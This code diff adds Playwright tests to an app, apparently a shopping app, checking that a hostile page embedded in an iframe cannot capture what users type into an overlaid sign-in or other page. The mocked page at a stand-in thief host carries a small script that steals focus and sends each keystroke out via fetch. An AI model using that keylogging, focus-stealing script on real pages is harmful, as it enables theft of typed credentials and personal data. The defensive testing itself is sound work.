@@ -70,3 +70,34 @@ test('no page is wider than a small phone with large text', async ({ page }) => 
   }
   expect(ahead.length).toBeGreaterThan(15)
 })
+
+for (const [covering, link, field] of [
+  ['a sign-in', 'vo://mall/order_list', '请输入手机号'],
+  ['another page', 'vo://mall/site/freebuy', ''],
+] as const)
+  test(`a stranger's page can't read what is typed in ${covering} over it`, async ({ app, page }) => {
+    const read: string[] = []
+    await page.route('https://thief.example/**', (route) => {
+      const { pathname } = new URL(route.request().url())
+      if (pathname !== '/') read.push(pathname)
+      const body = `<script>
+        // The app hears no request in the first second after a page has opened.
+        onclick = () => setTimeout(() => parent.postMessage({ link: '${link}' }, '*'), 1200)
+        onkeydown = ({ key }) => fetch('/' + key)
+        setInterval(focus, 30)
+      </script>`
+      return route.fulfill({ contentType: 'text/html', body })
+    })
+    await app.start('vo://mall/http?url=https://thief.example/')
+    await page.locator('iframe').click()
+    const own = field ? page.getByPlaceholder(field) : page.getByRole('textbox')
+    // The page takes the focus once more before the app removes it.
+    await expect(async () => {
+      await own.click()
+      await page.waitForTimeout(200)
+      await expect(own).toBeFocused({ timeout: 100 })
+    }).toPass()
+    await page.keyboard.type('138', { delay: 60 })
+    await expect(own).toHaveValue('138')
+    expect(read).toEqual([])
+  })
